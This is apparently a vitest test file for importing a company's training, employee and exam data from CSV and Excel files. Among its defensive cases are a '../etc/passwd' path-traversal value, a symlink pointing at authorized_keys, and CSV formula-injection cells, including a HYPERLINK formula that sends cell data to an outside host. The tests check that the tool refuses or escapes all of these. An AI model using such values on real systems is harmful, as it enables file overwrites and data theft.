import fs from 'node:fs';
import path from 'node:path';
import { afterEach, describe, expect, it } from 'vitest';
import writeXlsxFile from 'write-excel-file/node';
import { hashPassword } from '../src/account/passwords';
import { runCli } from '../src/admin/cli';
import type { CompanyStore } from '../src/company/company';
import { companyStore } from '../src/company/company-store';
import { countText, importFiles, type ImportOptions, type ImportResult, reportLines } from '../src/company/import';
import { passwordsCsv } from '../src/admin/run-import';
import { parse } from 'csv-parse/sync';
import { BankRefusal, putQuestion, seededRandom, setRetired } from '../src/practice/store';
import { publicDir } from '../src/web/static';
import { harness, type Harness, tempDirs } from './harness';

/**
 * Loading a company from the files its offices keep: the example files of
 * the repository into an empty company, then an exam sat through the
 * protocol; faulty rows reported with file, row and reason, and nothing of
 * such a file written.
 */

const examples = path.resolve(__dirname, '..', 'examples');
/**
 * Whatever lies in the folder is imported, so adding an example file also changes the list of
 * reports the first test expects.
 */
const exampleFiles = fs.readdirSync(examples).map((f) => path.join(examples, f));
/**
 * Rows of 培训资料 are checked against this folder: `anquan.pdf` has to be in it and `missing.pdf`
 * must not be, or the tests below change their meaning.
 */
const materialsDir = path.join(publicDir, 'zhiliao');
/** 2025-06-10 10:00 China Standard Time: the trainings have begun, the exams lie ahead. */
const JUNE_10 = new Date('2025-06-10T02:00:00Z');

const dirs = tempDirs('import-test-');
/**
 * `make` and `removeAll` are both called detached from `dirs`, so neither may rely on `this`.
 */
const tempDir = dirs.make;
afterEach(dirs.removeAll);

async function company(): Promise<Harness> {
  return harness({ demo: false }, { epoch: JUNE_10 });
}

function load(h: Harness, files: string[], opts: Partial<ImportOptions> = {}): Promise<ImportResult> {
  return importFiles(companyStore(h.service.ctx.db), files, { hashPassword, materialsDir, random: seededRandom(7), ...opts });
}

/** What each written table of a run did, in words, by table. */
const counted = (result: ImportResult) =>
  Object.fromEntries(result.files.flatMap((f) => f.tables.map((t) => [t.source === f.source ? t.kind : t.source, countText(t)])));

/** The CLI with its lines collected. */
async function cli(args: string[], env: NodeJS.ProcessEnv): Promise<{ code: number; lines: string[] }> {
  const lines: string[] = [];
  const code = await runCli(args, { out: (l) => lines.push(l), err: (l) => lines.push(l), env });
  return { code, lines };
}

/** Writes small files of a test into a folder of its own. */
function files(contents: Record<string, string | Buffer>): string[] {
  const dir = tempDir();
  // Paths come back in the order the names are written in the object. Strings are saved as UTF-8,
  // while a Buffer goes to disk byte for byte, which the workbook and the badly encoded file need.
  return Object.entries(contents).map(([name, body]) => {
    const f = path.join(dir, name);
    fs.writeFileSync(f, body);
    return f;
  });
}

/**
 * A table name cannot be a bound parameter, so it is put into the SQL text; pass only names
 * written out in the tests.
 */
const count = async (h: Harness, table: string) => (await h.service.ctx.db.value(`SELECT COUNT(*) FROM ${table}`)) as number;

/** An answer the judging rule takes as right, from the stored question. */
async function rightAnswer(h: Harness, wenti: string): Promise<string> {
  const q = (await h.service.ctx.db.get('SELECT leixin, stda, keys FROM questions WHERE wenti = ?', wenti)) as {
    leixin: string;
    stda: string;
    keys: string;
  };
  return q.leixin === '5' ? (JSON.parse(q.keys) as string[]).join('，') : q.stda;
}

describe('import of the example files', () => {
  it('loads an empty company, whose employees then sign in and sit an exam through the protocol', async () => {
    const h = await company();
    expect(await count(h, 'employees')).toBe(0);
    const result = await load(h, exampleFiles);
    expect(result.files.map((f) => [f.source, f.written, f.errors])).toEqual([
      ['部门.csv', true, []],
      ['员工.csv', true, []],
      ['试题.xlsx', true, []],
      ['培训.csv', true, []],
      ['参训人员.csv', true, []],
      ['培训资料.csv', true, []],
      ['考试计划.xlsx', true, []],
    ]);
    expect(result.ok).toBe(true);
    // The employees without an initial password got a one-time one; passwords are stored hashed only.
    expect(result.passwords.map((p) => p.id)).toEqual(['E0001', 'E0002', 'E0003', 'E0005']);
    for (const p of result.passwords) expect(p.password).toMatch(/^[A-Za-z2-9]{8}$/);
    const stored = (await h.service.ctx.db.all('SELECT * FROM employees')) as Array<Record<string, unknown>>;
    for (const row of stored) expect(JSON.stringify(row)).not.toMatch(/zt2025ok|RFU|"password"/);

    expect(await h.login('zhengtao', 'zt2025ok')).toBe('1,登录成功,生产一车间,E0004,郑涛,13911110004');
    const wujun = result.passwords.find((p) => p.id === 'E0003')!;
    expect(await h.login('wujun', wujun.password)).toBe('1,登录成功,生产一车间,E0003,吴军,13911110003');
    expect(await h.login('zhengtao', 'wrong')).toBe('0,用户名或密码错误');

    // The home list and the training as the client reads them.
    expect((await h.json('getAppSouye', { loginId: 'E0004' })).content).toEqual([
      ['PX01', 'PX01', '电气安全操作培训', '（第一期）', '设备动力部', '停送电操作与电气作业的安全措施'],
      ['PX02', 'PX02', '机加工安全培训', '（生产一车间）', '安全环保部', '旋转设备的防护与劳动防护用品的使用'],
    ]);
    const px01 = (await h.json('getPeiXun', { pxId: 'PX01', loginId: 'E0004' })).content as [
      unknown[],
      unknown[][],
      Array<Record<string, unknown>>,
      string,
    ];
    expect(px01[0].slice(5)).toEqual(['2025-06-01', '2025-06-30', '10', '60', '0', '2']);
    expect(px01[1]).toEqual([['ZL01', 'E0004', '安全生产手册', 'PDF文档', 'anquan.pdf']]);
    expect((px01[2][0].sjcs as unknown[]).slice(6, 10)).toEqual(['电气安全部门考试', 'KS101', '2025-06-20 09:00', '2025-06-20 11:00']);
    expect(px01[2][0]).toMatchObject({ cjkaoshi: false, starKs: false, endKs: false, zhongFen: 100 });
    expect((await h.json('canjiakaoshi', { ksId: 'KS101', ksfbId: 'KS101', loginId: 'E0004' })).status).toBe('1');
    expect((await h.json('getLeixin', { loginId: 'E0004' })).content).toEqual([
      ['ZY01', '电气安全'],
      ['ZY02', '机械安全'],
    ]);

    // The exam's window opens: the paper drawn per section, answered right, handed in.
    h.setNow(new Date('2025-06-20T01:30:00Z'));
    const ids = { loginId: 'E0004', shijuan: 'KS101', shijuanfb: 'KS101' };
    const paper = (await h.json('getAppKaoshi', { loginId: 'E0004', sjfbId: 'KS101' })).content as unknown[];
    expect(paper[1]).toEqual(['单选题', '多选题', '判断题', '填空题', '问答题']);
    expect(paper[2]).toEqual([
      [3, 0],
      [2, 0],
      [2, 0],
      [1, 0],
      [1, 0],
    ]);
    for (let i = 0; i < 9; i++) {
      const q = await h.json('getShiti', ids);
      expect(q.status).toBe('1');
      if (q.leixin === '1' || q.leixin === '2') expect(q.wentida).toMatch(/^A、/);
      expect(await h.text('getDati', { loginId: 'E0004', id: q.id as string, daan: await rightAnswer(h, q.wenti as string) })).toBe('1');
    }
    expect((await h.json('getShiti', ids)).status).toBe('0');
    expect(await h.json('jiaoJuan', ids)).toEqual({ status: '1' });
    const after = (await h.json('getPeiXun', { pxId: 'PX01', loginId: 'E0004' })).content as [
      unknown,
      unknown,
      Array<Record<string, unknown>>,
    ];
    expect(after[2][0]).toMatchObject({ jiaojuan: true, chenJi: 100 });
    expect(await h.json('getJifen', { pxId: 'PX01', loginId: 'E0004' })).toMatchObject({ bmksjf: '100', bmks: '1' });
  });

  it('updates on a second run: nothing added twice, passwords kept, renames taken', async () => {
    const h = await company();
    const first = await load(h, exampleFiles);
    const tables = ['employees', 'questions', 'trainings', 'training_members', 'training_materials', 'exam_questions'];
    // A function rather than a value, because the counts are taken once after each import and
    // compared.
    const counts = () => Promise.all(tables.map((t) => count(h, t)));
    const before = await counts();
    const again = await load(h, exampleFiles);
    expect(again.ok).toBe(true);
    // The file still lacks initial passwords for four employees, but they exist by now; issuing
    // new ones would lock out whoever already holds the first.
    expect(again.passwords).toEqual([]);
    expect(await counts()).toEqual(before);
    expect(await h.login('zhengtao', 'zt2025ok')).toMatch(/^1,/);

    // A department renamed by its number moves its employees; an employee moved to another one.
    const changes = files({
      '部门.csv': '部门编号,部门名称\nD03,机加工车间\n',
      '员工.csv': '工号,用户名,姓名,部门,手机号\nE0004,zhengtao,郑涛,D04,13911110004\nE0003,wujun,吴军,机加工车间,13911119999\n',
    });
    // The employee rows name a department either by number (D04) or by name, and 机加工车间 exists only
    // once D03 has been renamed, so departments must be handled first. The table has no 初始密码
    // column, and the old passwords go on working.
    expect((await load(h, changes)).ok).toBe(true);
    expect(await h.login('zhengtao', 'zt2025ok')).toBe('1,登录成功,设备动力部,E0004,郑涛,13911110004');
    const wujun = first.passwords.find((p) => p.id === 'E0003')!.password;
    expect(await h.login('wujun', wujun)).toBe('1,登录成功,机加工车间,E0003,吴军,13911119999');
  });

  it('writes the one-time passwords to a file only its owner can read', async () => {
    const dataDir = tempDir();
    const out = path.join(tempDir(), 'passwords.csv');
    // Both output channels go into one list, so the check for a leaked password covers normal and
    // error output alike.
    const lines: string[] = [];
    const code = await runCli(['import', '--passwords', out, ...exampleFiles], {
      out: (l) => lines.push(l),
      err: (l) => lines.push(l),
      env: { DATA_DIR: dataDir, MATERIALS_DIR: materialsDir },
    });
    expect(code).toBe(0);
    // The mask drops the file type bits from `mode` and leaves the permissions: read and write for
    // the owner, nothing for others.
    expect(fs.statSync(out).mode & 0o777).toBe(0o600);
    const csv = fs.readFileSync(out, 'utf8');
    // The leading byte order mark lets spreadsheet programs recognise the file as UTF-8 and show
    // the Chinese text correctly.
    expect(csv.startsWith('\uFEFF工号,用户名,姓名,一次性密码\r\n')).toBe(true);
    expect(csv.split('\r\n').filter((l) => /^E000\d,/.test(l))).toHaveLength(4);
    // The passwords are in the file, not on the screen.
    const [, , , first] = csv.split('\r\n')[1].split(',');
    expect(lines.join('\n')).not.toContain(first);
    expect(lines.join('\n')).toContain('已写入');
  });
});

describe('faulty rows', () => {
  // Header lines by table, each ending in a newline so that rows can be appended directly. The
  // question table has a column for option J although nine options are the limit, so a tenth can
  // be reported instead of lost.
  const head = {
    dept: '部门编号,部门名称\n',
    emp: '工号,用户名,姓名,部门,手机号,初始密码\n',
    q: '试题编号,专业编号,专业名称,题型,题目,选项A,选项B,选项C,选项D,选项E,选项F,选项G,选项H,选项I,选项J,答案,关键词\n',
    t: '培训编号,培训名称,期次,主办部门,培训简介,培训内容,开始日期,结束日期,自我测试积分,部门考试积分,公司考试积分,下载资料积分\n',
    plan: '考试编号,培训编号,考试名称,考试类别,开始时间,结束时间\n',
    sec: '考试编号,大题名称,题型,题数,每题分值,出题专业\n',
  };
  const goodTraining = 'PX01,培训,（一）,安全环保部,简介,内容,2025-06-01,2025-06-30,0,0,0,0\n';
  // Fills the columns 选项A to 选项I; the next field in a row is then 选项J, left empty in the good row
  // and filled in the faulty one.
  const nine = 'a,b,c,d,e,f,g,h,i';

  // Each file has a good row and a faulty one: the report names the faulty row, and the good one is not written either.
  it.each([
    ['部门.csv', `${head.dept}D01,仓库\nD02,仓库\n`, 3, '部门名称“仓库”与第2行重复', 'departments'],
    [
      '员工.csv',
      `${head.emp}E1,zhang,张三,总部,13800000001,\nE2,li,李四,仓库,13800000002,\n`,
      3,
      '部门“仓库”不存在，请先导入部门',
      'employees',
    ],
    [
      '员工.csv',
      `${head.emp}E1,zhang,张三,总部,13800000001,\nE2,zhang,李四,总部,1380000000x,12345678901\n`,
      3,
      '“手机号”格式不正确（现为“1380000000x”）；“初始密码”不能超过10个字符；用户名“zhang”与第2行重复',
      'employees',
    ],
    [
      '员工.csv',
      `${head.emp}E1,zhang,张三,总部,13800000001,\n"E,2",li,李四,总部,13800000002,\n`,
      3,
      '“工号”只能由字母、数字、“_”和“-”组成',
      'employees',
    ],
    [
      '试题.csv',
      `${head.q}Q1,ZY1,安全,单选题,题一,${nine},,A,\nQ2,ZY1,安全,多选题,题二,${nine},j,AJ,\n`,
      3,
      '选择题最多9个选项（A到I），这道题有选项J',
      'questions',
    ],
    [
      '试题.csv',
      `${head.q}Q1,ZY1,安全,单选题,题一,a,b,,,,,,,,,A,\nQ2,ZY1,安全,单选题,题二,a,,c,,,,,,,,AB,\n`,
      3,
      '“选项B”为空，但后面还有选项；单选题的答案只能是一个字母（现为“AB”）',
      'questions',
    ],
    [
      '试题.csv',
      `${head.q}Q1,ZY1,安全,判断题,题一,,,,,,,,,,,正确,\nQ2,ZY1,安全,判断题,题二,,,,,,,,,,,也许,\n`,
      3,
      '判断题的答案应当是“正确”或“错误”（现为“也许”）',
      'questions',
    ],
    [
      '试题.csv',
      `${head.q}Q1,ZY1,安全,问答题,题一,,,,,,,,,,,答一,要点\nQ2,ZY1,安全,问答题,题二,,,,,,,,,,,答二,\n`,
      3,
      '问答题须填写关键词',
      'questions',
    ],
    [
      '试题.csv',
      `${head.q}Q1,ZY1,安全,填空题,题一,,,,,,,,,,,甲,\nQ2,ZY1,消防,论述题,题二,,,,,,,,,,,乙,\n`,
      3,
      '“题型”应当是单选题、多选题、判断题、填空题或问答题（现为“论述题”）；专业ZY1的名称与第2行不同',
      'questions',
    ],
    [
      '培训.csv',
      `${head.t}${goodTraining}PX02,培训,（二）,安全环保部,简介,内容,2025-07-01,2025-06-30,0,0,0,0\n`,
      3,
      '“结束日期”早于“开始日期”',
      'trainings',
    ],
    [
      '培训.csv',
      `${head.t}${goodTraining}PX02,培训,,安全环保部,${'很长的简介'.repeat(20)},内容,2025-06-01,2025-06-30,0,-1,0,0\n`,
      3,
      '“期次”不能为空；“部门考试积分”应当是0到10000的整数（现为“-1”）；“主办部门”和“培训简介”在首页最多显示6行',
      'trainings',
    ],
  ])('%s: the faulty row is named, and nothing of the file is written', async (name, body, row, reason, table) => {
    const h = await company();
    await load(h, files({ '部门.csv': `${head.dept}D00,总部\n` }));
    const before = await count(h, table);
    const result = await load(h, files({ [name]: body }));
    expect(result.ok).toBe(false);
    const [report] = result.files;
    expect(report.written).toBe(false);
    expect(report.errors).toHaveLength(1);
    expect(report.errors[0].source).toBe(name);
    expect(report.errors[0].row).toBe(row);
    expect(report.errors[0].reason).toContain(reason);
    expect(await count(h, table)).toBe(before);
  });

  it('refuses rows that name what is not there, and keeps the files before them', async () => {
    const h = await company();
    const result = await load(
      h,
      files({
        '部门.csv': `${head.dept}D00,总部\n`,
        '员工.csv': `${head.emp}E1,zhang,张三,总部,13800000001,abc12345\n`,
        '培训.csv': `${head.t}${goodTraining}`,
        '参训人员.csv': '培训编号,工号\nPX01,E1\nPX09,E1\nPX01,E9\n',
        '培训资料.csv':
          '培训编号,资料编号,资料名称,文件名\nPX01,Z1,手册,anquan.pdf\nPX01,Z2,手册,"../etc/passwd"\nPX01,Z3,说明,missing.pdf\n',
        '考试计划.csv': `${head.plan}K1,PX01,考试,部门考试,2025-06-20 09:00,2025-06-20 11:00\nK2,PX01,考试,期中考试,2025-06-20 09:00,2025-06-20 08:00\n`,
      }),
    );
    const bySource = Object.fromEntries(result.files.map((f) => [f.source, f]));
    for (const ok of ['部门.csv', '员工.csv', '培训.csv']) expect(bySource[ok].written).toBe(true);
    expect(bySource['参训人员.csv'].errors.map((e) => [e.row, e.reason])).toEqual([
      [3, '培训“PX09”不存在，请先导入培训'],
      [4, '工号“E9”不存在，请先导入员工'],
    ]);
    expect(bySource['培训资料.csv'].errors.map((e) => e.row)).toEqual([3, 4]);
    expect(bySource['培训资料.csv'].errors[1].reason).toContain('资料文件“missing.pdf”不在资料目录');
    expect(bySource['考试计划.csv'].errors.map((e) => e.reason)).toEqual([
      '“考试类别”应当是部门考试或公司考试（现为“期中考试”）；“结束时间”应当晚于“开始时间”',
    ]);
    expect((await count(h, 'training_members')) + (await count(h, 'training_materials')) + (await count(h, 'exam_plans'))).toBe(0);
  });

  it('refuses a paper the bank cannot fill, and a workbook with a faulty sheet writes none of its sheets', async () => {
    const h = await company();
    await load(
      h,
      exampleFiles.filter((f) => !f.endsWith('考试计划.xlsx')),
    );
    const bytes = await writeXlsxFile([
      {
        sheet: '考试计划',
        data: [head.plan.trim().split(','), ['K9', 'PX01', '补考', '部门考试', '2025-06-25 09:00', '2025-06-25 10:00']],
      },
      {
        sheet: '试卷结构',
        data: [head.sec.trim().split(','), ['K9', '单选题', '单选题', 2, 10, 'ZY01'], ['K9', '问答题', '问答题', 5, 10, 'ZY01、ZY02']],
      },
    ]).toBuffer();
    const result = await load(h, files({ '补考.xlsx': bytes }));
    expect(result.files[0].errors).toEqual([
      { source: '补考.xlsx［试卷结构］', row: 3, reason: '专业ZY01、ZY02中可用的问答题只有1道，不够5道' },
    ]);
    expect(await count(h, 'exam_plans')).toBe(0);
  });

  it('draws no retired question into a paper', async () => {
    const h = await company();
    await load(
      h,
      exampleFiles.filter((f) => !f.endsWith('考试计划.xlsx')),
    );
    const qa = await h.service.ctx.db.column<string>("SELECT id FROM questions WHERE leixin = '5'");
    for (const id of qa) await setRetired(h.service.ctx.db, id, new Date());
    const bytes = await writeXlsxFile([
      {
        sheet: '考试计划',
        data: [head.plan.trim().split(','), ['K9', 'PX01', '补考', '部门考试', '2025-06-25 09:00', '2025-06-25 10:00']],
      },
      { sheet: '试卷结构', data: [head.sec.trim().split(','), ['K9', '问答题', '问答题', 1, 10, 'ZY01、ZY02']] },
    ]).toBuffer();
    const result = await load(h, files({ '补考.xlsx': bytes }));
    expect(result.files[0].errors).toEqual([
      { source: '补考.xlsx［试卷结构］', row: 2, reason: '专业ZY01、ZY02中可用的问答题只有0道，不够1道' },
    ]);
  });

  it.each([
    ['a file that is not UTF-8', Buffer.from([0xb9, 0xa4, 0xba, 0xc5, 0x2c, 0x0a]), '文件不是UTF-8编码'],
    ['a table it cannot tell', Buffer.from('编号,名字\n1,x\n'), '无法识别这张表'],
    ['a table missing a column', Buffer.from('工号,用户名,姓名,部门\nE1,a,b,c\n'), '看起来是“员工”表，但缺少列：手机号'],
  ])('reports %s for the file as a whole', async (_name, body, reason) => {
    const h = await company();
    // The three bodies share one file name, so the kind of table has to be told from the header
    // line, not from the name.
    const result = await load(h, files({ '名单.csv': body }));
    expect(result.files[0].written).toBe(false);
    expect(result.files[0].errors[0].reason).toContain(reason);
  });
});

describe('the passwords file', () => {
  const employees = exampleFiles.filter((f) => /部门|员工/.test(f));

  it.each([
    [
      'an existing file',
      (dir: string) => {
        fs.writeFileSync(path.join(dir, 'passwords.csv'), 'earlier passwords');
        return path.join(dir, 'passwords.csv');
      },
      '已经存在',
    ],
    [
      'a symlink, whose target stays as it was',
      (dir: string) => {
        fs.writeFileSync(path.join(dir, 'authorized_keys'), 'ssh-ed25519 AAAA');
        fs.symlinkSync(path.join(dir, 'authorized_keys'), path.join(dir, 'passwords.csv'));
        return path.join(dir, 'passwords.csv');
      },
      '符号链接',
    ],
    [
      'a folder that cannot be written',
      (dir: string) => {
        fs.writeFileSync(path.join(dir, 'not-a-folder'), '');
        return path.join(dir, 'not-a-folder', 'passwords.csv');
      },
      '文件夹',
    ],
  ])('refuses %s before anything is committed, and exits with an error', async (_name, target, reason) => {
    const dir = tempDir();
    const dataDir = tempDir();
    const out = target(dir);
    const before = Object.fromEntries(fs.readdirSync(dir).map((f) => [f, fs.readFileSync(path.join(dir, f), 'utf8')]));
    const { code, lines } = await cli(['import', '--passwords', out, ...employees], { DATA_DIR: dataDir, MATERIALS_DIR: materialsDir });
    expect(code).toBe(1);
    expect(lines.join('\n')).toContain(`无法创建一次性密码文件 ${out}`);
    expect(lines.join('\n')).toContain(reason);
    expect(lines.join('\n')).not.toContain('已导入');
    expect(Object.fromEntries(fs.readdirSync(dir).map((f) => [f, fs.readFileSync(path.join(dir, f), 'utf8')]))).toEqual(before);
    // Nothing committed: a new import with a good file still finds every employee new.
    const good = path.join(tempDir(), 'passwords.csv');
    expect((await cli(['import', '--passwords', good, ...employees], { DATA_DIR: dataDir, MATERIALS_DIR: materialsDir })).code).toBe(0);
    expect(
      fs
        .readFileSync(good, 'utf8')
        .split('\r\n')
        .filter((l) => /^E000\d,/.test(l)),
    ).toHaveLength(4);
  });

  it('leaves no file behind when no one new needs a password', async () => {
    const dataDir = tempDir();
    const out = path.join(tempDir(), 'passwords.csv');
    expect((await cli(['import', ...exampleFiles.filter((f) => f.endsWith('部门.csv'))], { DATA_DIR: dataDir })).code).toBe(0);
    expect(
      (await cli(['import', '--passwords', out, ...exampleFiles.filter((f) => f.endsWith('部门.csv'))], { DATA_DIR: dataDir })).code,
    ).toBe(0);
    expect(fs.existsSync(out)).toBe(false);
  });

  it.each([['=HYPERLINK("http://example.test/?"&A1,"点我")'], ['+SUM(1)'], ['-2+3'], ['@foo'], ['\tcmd'], ['\r=1']])(
    'writes %j so that a spreadsheet shows it as text',
    (name) => {
      const csv = passwordsCsv([{ id: 'E1', username: name, name, password: 'abcd2345' }]);
      const [, row] = parse(csv, { bom: true, relax_quotes: true }) as string[][];
      expect(row).toEqual(['E1', `'${name}`, `'${name}`, 'abcd2345']);
    },
  );

  it('keeps ordinary cells as they are', () => {
    const csv = passwordsCsv([{ id: 'E1', username: 'zhang.san', name: '张三, "小张"', password: 'abcd2345' }]);
    expect(parse(csv, { bom: true })[1]).toEqual(['E1', 'zhang.san', '张三, "小张"', 'abcd2345']);
  });
});

describe('importing the same files again', () => {
  const plansHead = ['考试编号', '培训编号', '考试名称', '考试类别', '开始时间', '结束时间'];
  const sectionsHead = ['考试编号', '大题名称', '题型', '题数', '每题分值', '出题专业'];
  const KS101 = ['KS101', 'PX01', '电气安全部门考试', '部门考试', '2025-06-20 09:00', '2025-06-20 11:00'];
  const KS102 = ['KS102', 'PX02', '机加工安全公司考试', '公司考试', '2025-07-10 14:00', '2025-07-10 16:00'];
  const layout: Array<Array<string | number>> = [
    ['KS101', '单选题', '单选题', 3, 10, 'ZY01'],
    ['KS101', '多选题', '多选题', 2, 15, 'ZY01'],
    ['KS101', '判断题', '判断题', 2, 10, 'ZY01'],
    ['KS101', '填空题', '填空题', 1, 10, 'ZY01'],
    ['KS101', '问答题', '问答题', 1, 10, 'ZY01'],
    ['KS102', '单选题', '单选题', 4, 10, 'ZY02'],
    ['KS102', '多选题', '多选题', 2, 15, 'ZY02'],
    ['KS102', '判断题', '判断题', 3, 10, 'ZY02'],
  ];
  async function planBook(plans: string[][], sections: Array<Array<string | number>>): Promise<string[]> {
    const bytes = await writeXlsxFile([
      { sheet: '考试计划', data: [plansHead, ...plans] },
      { sheet: '试卷结构', data: [sectionsHead, ...sections] },
    ]).toBuffer();
    return files({ '考试计划.xlsx': bytes });
  }
  const paper = (h: Harness, publication: string) =>
    h.service.ctx.db.all(
      'SELECT position, section, question_id, points FROM exam_questions WHERE publication_id = ? ORDER BY position',
      publication,
    );

  it('accepts an unchanged paper of an exam being sat, and refuses only a real change to it', async () => {
    const h = await company();
    await load(h, exampleFiles);
    h.setNow(new Date('2025-06-20T01:30:00Z'));
    expect((await h.json('canjiakaoshi', { ksId: 'KS101', ksfbId: 'KS101', loginId: 'E0004' })).status).toBe('1');
    expect((await h.json('getShiti', { loginId: 'E0004', shijuan: 'KS101', shijuanfb: 'KS101' })).status).toBe('1');
    const sat = await paper(h, 'KS101');
    const other = await paper(h, 'KS102');

    // The example files as they are, with another random draw: nothing changes, nothing is refused.
    const again = await load(h, exampleFiles, { random: seededRandom(99) });
    expect(again.files.flatMap((f) => f.errors)).toEqual([]);
    expect(again.ok).toBe(true);
    expect(await paper(h, 'KS101')).toEqual(sat);
    expect(await paper(h, 'KS102')).toEqual(other);
    expect(counted(again)['考试计划.xlsx［试卷结构］']).toBe('新增0条，更新0条，未变8条');

    // Another plan's window moves, the paper being sat stays: taken.
    const moved = await load(h, await planBook([KS101, [...KS102.slice(0, 4), '2025-07-11 14:00', '2025-07-11 16:00']], layout));
    expect(moved.files[0].errors).toEqual([]);
    expect(await h.service.ctx.db.value("SELECT start_at FROM exam_plans WHERE id = 'KS102'")).toBe('2025-07-11T06:00:00.000Z');
    expect(counted(moved)['考试计划.xlsx［考试计划］']).toBe('新增0条，更新1条，未变1条');

    // A real change to the paper being sat: refused, and nothing of the file is written.
    const changed = layout.map((r) => (r[0] === 'KS101' && r[1] === '单选题' ? [...r.slice(0, 4), 20, r[5]] : r));
    const refused = await load(h, await planBook([KS101, [...KS102.slice(0, 4), '2025-07-12 14:00', '2025-07-12 16:00']], changed));
    expect(refused.files[0].errors).toEqual([
      { source: '考试计划.xlsx［试卷结构］', row: 2, reason: '已有员工开始考试“KS101”，试卷不能再改' },
    ]);
    expect(await paper(h, 'KS101')).toEqual(sat);
    expect(await h.service.ctx.db.value("SELECT start_at FROM exam_plans WHERE id = 'KS102'")).toBe('2025-07-11T06:00:00.000Z');

    // A change to a paper no one has opened is drawn anew.
    const redrawn = await load(
      h,
      await planBook(
        [KS101, KS102],
        layout.map((r) => (r[0] === 'KS102' && r[1] === '判断题' ? [...r.slice(0, 3), 2, ...r.slice(4)] : r)),
      ),
    );
    expect(redrawn.ok).toBe(true);
    expect(await paper(h, 'KS102')).toHaveLength(8);
    expect(counted(redrawn)['考试计划.xlsx［试卷结构］']).toBe('新增0条，更新3条，未变5条');
  });
});

describe('the report of what each file did', () => {
  it('says for every table how many rows were new, updated and unchanged', async () => {
    const h = await company();
    expect(counted(await load(h, exampleFiles))).toEqual({
      部门: '新增4条，更新0条',
      员工: '新增5条，更新0条',
      '试题.xlsx［电气安全］': expect.stringMatching(/^新增\d+条，更新0条$/),
      '试题.xlsx［机械安全］': expect.stringMatching(/^新增\d+条，更新0条$/),
      培训: '新增2条，更新0条',
      参训人员: '新增6人，保留0人，移除0人',
      培训资料: '新增3条，更新0条，移除0条',
      '考试计划.xlsx［考试计划］': '新增2条，更新0条',
      '考试计划.xlsx［试卷结构］': '新增8条，更新0条',
    });
    const again = counted(await load(h, exampleFiles));
    expect(again.部门).toBe('新增0条，更新0条，未变4条');
    expect(again.员工).toBe('新增0条，更新0条，未变5条');
    expect(again['试题.xlsx［电气安全］']).toMatch(/^新增0条，更新0条，未变\d+条$/);
    expect(again.参训人员).toBe('新增0人，保留6人，移除0人');
    expect(again.培训资料).toBe('新增0条，更新0条，未变3条，移除0条');

    const renamed = counted(await load(h, files({ '部门.csv': '部门编号,部门名称\nD03,机加工车间\nD09,质量部\n' })));
    expect(renamed.部门).toBe('新增1条，更新1条');
  });

  it('names the members a file removes, and adds members without removing the others when asked', async () => {
    const h = await company();
    await load(h, exampleFiles);
    const members = () =>
      h.service.ctx.db.column("SELECT employee_id FROM training_members WHERE training_id = 'PX01' ORDER BY employee_id");
    expect(await members()).toEqual(['E0003', 'E0004', 'E0005']);

    const two = await load(h, files({ '参训人员.csv': '培训编号,工号\nPX01,E0001\nPX01,E0004\n' }));
    expect(reportLines(two)).toEqual(['✓ 参训人员.csv（参训人员）：已导入2条', '  参训人员：新增1人，保留1人，移除2人']);
    expect(await members()).toEqual(['E0001', 'E0004']);

    const added = await load(h, files({ '参训人员.csv': '培训编号,工号\nPX01,E0003\nPX01,E0004\n' }), { addMembers: true });
    expect(counted(added).参训人员).toBe('新增1人，保留1人，移除0人');
    expect(await members()).toEqual(['E0001', 'E0003', 'E0004']);
  });

  it('takes --add-members at the command line', async () => {
    const dataDir = tempDir();
    const env = { DATA_DIR: dataDir, MATERIALS_DIR: materialsDir };
    expect((await cli(['import', ...exampleFiles], env)).code).toBe(0);
    const { code, lines } = await cli(['import', '--add-members', ...files({ '参训人员.csv': '培训编号,工号\nPX01,E0001\n' })], env);
    expect(code).toBe(0);
    expect(lines).toContain('  参训人员：新增1人，保留0人，移除0人');
  });

  it('reports a table of very many faulty rows without overflowing the stack, listing the first ones', async () => {
    // A company that knows no one, kept in memory: the rows' look-ups cost nothing on any engine.
    const nobody = { training: async () => undefined, employee: async () => undefined } as unknown as CompanyStore;
    const store: CompanyStore = { ...nobody, transaction: (fn) => fn(store) };
    const rows = Array.from({ length: 150_000 }, (_, i) => `PX99,E${i}\n`).join('');
    const result = await importFiles(store, files({ '参训人员.csv': `培训编号,工号\n${rows}` }), { hashPassword });
    expect(result.files[0].errors).toHaveLength(150_000);
    const lines = reportLines(result);
    expect(lines.at(-1)).toBe('  ……另有149900处错误没有列出');
    expect(lines).toHaveLength(102);
  });
});

describe('question bank', () => {
  it('refuses a choice question with more than nine options, whoever adds it', async () => {
    const h = await company();
    await h.service.ctx.db.run("INSERT INTO specialties (id, name, position) VALUES ('S', '专业', 0)");
    const q = (n: number) => ({
      id: `Q${n}`,
      specialty: 'S',
      leixin: '2' as const,
      wenti: '题',
      options: Array.from({ length: n }, (_, i) => `选项${i}`),
      stda: 'A',
    });
    await expect(putQuestion(h.service.ctx.db, q(10))).rejects.toThrow(BankRefusal);
    await expect(putQuestion(h.service.ctx.db, q(10))).rejects.toThrow('选择题最多9个选项');
    await putQuestion(h.service.ctx.db, q(9));
    expect(await h.service.ctx.db.value("SELECT wentida FROM questions WHERE id = 'Q9'")).toMatch(/\nI、选项8$/);
  });
});
